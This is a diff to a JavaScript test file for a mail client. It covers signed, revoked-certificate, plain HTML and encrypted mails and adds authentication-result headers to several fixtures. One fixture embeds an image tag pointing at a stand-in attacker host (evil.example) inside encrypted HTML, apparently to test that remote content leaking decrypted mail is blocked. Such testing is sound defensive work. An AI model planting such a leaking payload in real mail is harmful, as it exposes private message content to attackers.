@@ -21,14 +21,19 @@ const listAddress = `crlDistributionPoints = URI:http://127.0.0.1:${(lists.addre
 const robbed = pki.person(BOB, { by: root, extensions: [listAddress] })
 const leaking = textPart('<p>Sealed words</p><img src="https://evil.example/Sealed-words">', 'text/html')
 
+const PROVEN =
+  'Authentication-Results: mx.example.test; spf=pass smtp.mailfrom=example.org\r\n' +
+  'Received: from mail.example.org by mx.example.test with ESMTPS\r\n'
+
 const { main, shows, openMail, close } = await startAppWithMail({
   displaySize: '1500x1000',
   mails: [
     mailFrom(BOB, pki.sign(textPart('Hello'), pki.person(BOB)), 'Homemade'),
     mailFrom(BOB, pki.sign(textPart('Hello'), robbed), 'Stolen'),
-    mailFrom(BOB, textPart('<p>Hello</p><img src="https://shop.example/logo.png">', 'text/html'), 'Plain'),
-    mailFrom(BOB, pki.encrypt(leaking, alice), 'Leaking'),
-    mailFrom(BOB, pki.sign(pki.encrypt(leaking, alice), pki.person(BOB)), 'Signed by a stranger'),
+    PROVEN +
+      mailFrom(BOB, textPart('<p>Hello</p><img src="https://shop.example/logo.png">', 'text/html'), 'Plain'),
+    PROVEN + mailFrom(BOB, pki.encrypt(leaking, alice), 'Leaking'),
+    PROVEN + mailFrom(BOB, pki.sign(pki.encrypt(leaking, alice), pki.person(BOB)), 'Signed by a stranger'),
   ],
 })
 after(close)
